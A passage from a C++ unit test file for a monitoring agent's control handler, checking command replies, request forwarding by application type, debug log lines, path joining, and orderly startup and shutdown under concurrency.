      EXPECT_EQ(reply->Get("before")->GetValueType(), value::kTypeNull);
      continue;
    }
    EXPECT_EQ(reply->GetLong("before"), c.before);
    EXPECT_EQ(reply->GetLong("next"), c.next);
    EXPECT_EQ(reply->GetString("text"), content.substr(c.before, c.bytes));
  }
}

// Each command wraps what its callback returns under a key of its own: "active", "node" or "stat".
// The topology travels as raw bytes in a blob value, hence the cast before comparing.
TEST_F(ControlHandlerTest, ResultsOfTheQueryCommands) {
  auto active = Serve(Request(kGetActiveTransactionList));
  ASSERT_NE(active, nullptr);
  EXPECT_EQ(active->GetMap("active")->GetLong("count"), 1);

  auto topology = Serve(Request(kGetTopology));
  ASSERT_NE(topology, nullptr);
  auto node = std::dynamic_pointer_cast<value::BlobValue>(topology->Get("node"));
  ASSERT_NE(node, nullptr);
  EXPECT_EQ(node->Val, (Bytes{1, 2, 3}));

  auto stat = Serve(Request(kAgentStat));
  ASSERT_NE(stat, nullptr);
  EXPECT_EQ(stat->GetMap("stat")->GetLong("packets"), 42);
}

// The request number 31 goes along as the session id, followed by the thread id and the profile
// flag. The flag was sent as text, so it arrives as 0 even though the text is "1".
TEST_F(ControlHandlerTest, ActiveTransactionDetailGoesToTheLanguageSideWithoutReply) {
  auto p = Request(kGetActiveTransactionDetail, 31);
  p->PutLong("thread_id", 140001);
  p->PutString("profile", "1");  // not a decimal: 0
  EXPECT_EQ(Serve(p), nullptr);
  EXPECT_THAT(world_.Sessions(), ElementsAre(SessionCall{26, 31, {140001, 0}}));
}

// Types 4 and 21 answer from the PHP module list, and 8 and 23 answer without a list. Types 7 and
// 22 answer from the collected modules and also forward the request, while 3 and 2 forward it and
// send no reply.
TEST_F(ControlHandlerTest, ModuleDependencyByApplicationType) {
  const struct {
    int16_t app_type;
    bool reply;
    std::string module;  // the one entry of "module", or "" for none
    bool forwarded;
  } cases[] = {
      {4, true, "json", false}, {21, true, "json", false},     {8, true, "", false},
      {23, true, "", false},    {7, true, "Newtonsoft", true}, {22, true, "Newtonsoft", true},
      {3, false, "", true},     {2, false, "", true},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.app_type);
    world_.Change([&](config::Config& conf) { conf.AppType = c.app_type; });
    // Session calls pile up over the cases, so each case compares with the count from before its
    // own request.
    const size_t sessions = world_.Sessions().size();
    auto reply = Serve(Request(kModuleDependency, 12));
    ASSERT_EQ(reply != nullptr, c.reply);
    if (c.forwarded) {
      ASSERT_EQ(world_.Sessions().size(), sessions + 1);
      EXPECT_EQ(world_.Sessions().back(), (SessionCall{101, 12, {}}));
    } else {
      EXPECT_EQ(world_.Sessions().size(), sessions);
    }
    if (reply == nullptr) continue;
    auto module = reply->GetMap("module");
    if (c.module.empty()) {
      EXPECT_EQ(module, nullptr);
    } else {
      ASSERT_NE(module, nullptr);
      EXPECT_TRUE(module->ContainsKey(c.module));
    }
  }
}

// Before the switch is on, the same request must log nothing. Afterwards each command logs its own
// line ahead of the "Control Send " line of its reply.
TEST_F(ControlHandlerTest, DebugLinesWhenSwitchedOn) {
  WriteText(world_.ConfFile(), "a=1\n");
  Serve(Configure(kConfigureGet, "text"));
  EXPECT_TRUE(world_.Lines().empty());

  world_.Change([](config::Config& c) { c.DebugControlEnabled = true; });
  Serve(Configure(kConfigureGet, "text"));
  auto read = Request(kAgentLogRead);
  // No such log file exists, yet a reply is sent and logged. The logged length is 8000 and not
  // 100000, so the limit is applied before the line is written. In the first request size=4 is the
  // byte count of "a=1\n".
  read->PutString("file", "x.log");
  read->PutLong("pos", -1);
  read->PutLong("length", 100000);
  Serve(read);
  Serve(Request(kGetTopology));
  EXPECT_THAT(
      world_.Lines(),
      ElementsAre(Line{"info", "[DEBUG]", "CONFIGURE_GET config_type=text"},
                  Line{"info", "[DEBUG]",
                       "CONFIGURE_GETopen_type=text,read file=" + world_.ConfFile() + ",size=4"},
                  Line{"info", "[DEBUG]", "Control Send "},
                  Line{"info", "[DEBUG]", "AGENT_LOG_READ x.log, -1, 8000"},
                  Line{"info", "[DEBUG]", "Control Send "},
                  Line{"info", "[DEBUG]", "GET_TOPOLOGY "},
                  Line{"info", "[DEBUG]", "Control Send "}));
}

// Exactly one slash separates the two parts whether or not the directory ends in one, and an empty
// part adds no slash.
TEST(ControlPathTest, JoinPath) {
  EXPECT_EQ(JoinPath("/etc/fb", "fluent.conf"), "/etc/fb/fluent.conf");
  EXPECT_EQ(JoinPath("/etc/fb/", "fluent.conf"), "/etc/fb/fluent.conf");
  EXPECT_EQ(JoinPath("", "fluent.conf"), "fluent.conf");
  EXPECT_EQ(JoinPath("/etc/fb", ""), "/etc/fb");
  EXPECT_EQ(JoinPath("/", "x"), "/x");
}

// With shutdown already set, Init must report false and register no observer, or a later reload
// would reach a handler that was never started.
TEST(ControlHandlerInitTest, NotStartedWhenShutdownIsSet) {
  FakeWorld world;
  world.Change([](config::Config& c) { c.Shutdown = true; });
  ControlHandler handler(world.Env(), 5);
  config::ObserverRegistry observers;
  EXPECT_FALSE(handler.Init(observers));
  EXPECT_FALSE(handler.Started());
  EXPECT_EQ(observers.size(), 0u);
}

// The task serves the channel in order, ignores other packs, starts once, and ends at the reload
// that leaves shutdown set.
TEST(ControlHandlerConcurrent, ServesInOrderAndEndsAtAShutdownReload) {
  FakeWorld world;
  // The short poll time of 5 ms keeps each idle take brief, so the task soon gets back to its
  // loop.
  ControlHandler handler(world.Env(), 5);
  config::ObserverRegistry observers;
  RecordingLog observer_log;
  ASSERT_TRUE(handler.Init(observers));
  // The second Init is refused and adds nothing: one observer here and one receiver start at the
  // end of the test.
  EXPECT_FALSE(handler.Init(observers));
  EXPECT_EQ(observers.size(), 1u);

  constexpr int kRequests = 200;
  for (int i = 1; i <= kRequests; ++i) {
    // Puts four packs of another type into the stream, ahead of requests 50, 100, 150 and 200.
    // They get no reply, so the count must still be exactly 200.
    if (i % 50 == 0) world.Deliver(std::make_unique<pack::TextPack>());
    world.Deliver(Request(99, i));
  }
  ASSERT_TRUE(world.WaitSent(kRequests));
  const auto sent = world.Sent();
  ASSERT_EQ(sent.size(), static_cast<size_t>(kRequests));
  // Each request number comes back as the response number, so the sequence 1 to 200 proves that
  // nothing was lost, doubled or reordered.
  for (int i = 0; i < kRequests; ++i) EXPECT_EQ(sent[i]->Response, i + 1);

  observers.RunAll(observer_log);  // a reload without shutdown changes nothing
  // A reply to this request proves that the task outlived the reload, which Running() alone would
  // not show.
  world.Deliver(Request(99, 1000));
  ASSERT_TRUE(world.WaitSent(kRequests + 1));
  EXPECT_TRUE(handler.Running());

  // The record has to change before the observers run, because they act on the configuration they
  // find at that moment.
  world.Change([](config::Config& c) { c.Shutdown = true; });
  observers.RunAll(observer_log);
  // Joining first makes the checks below dependable: the task has ended, so its closing line is
  // already logged.
  handler.Join();
  EXPECT_FALSE(handler.Running());
  EXPECT_THAT(world.LinesOf("KX211-02"),
              ElementsAre(Line{"info", "KX211-02", "Shutdown ControlHandler ctx done."}));
  EXPECT_EQ(world.ReceiverStarts(), 1);
}

// An idle handler waits in one long take: the cancellation releases it, so the handler still ends
// at once.
TEST(ControlHandlerConcurrent, CancellationReleasesALongTake) {
  FakeWorld world;
  ControlHandler handler(world.Env(), kReleasedTakePollMs);
  config::ObserverRegistry observers;
  RecordingLog observer_log;
  ASSERT_TRUE(handler.Init(observers));
  world.Deliver(Request(99, 1));
  // Waiting for the first reply makes sure that the task is up and serving before the shutdown, so
  // the cancellation meets a running loop.
  ASSERT_TRUE(world.WaitSent(1));
  world.Change([](config::Config& c) { c.Shutdown = true; });
  // Works whether the task is already inside its take or about to enter it, since the world
  // remembers the release. Without that, Join could last as long as the whole poll time.
  observers.RunAll(observer_log);
  handler.Join();
  EXPECT_THAT(world.LinesOf("KX211-02"),
              ElementsAre(Line{"info", "KX211-02", "Shutdown ControlHandler ctx done."}));
}

}  // namespace
}  // namespace tarvek::agent::control
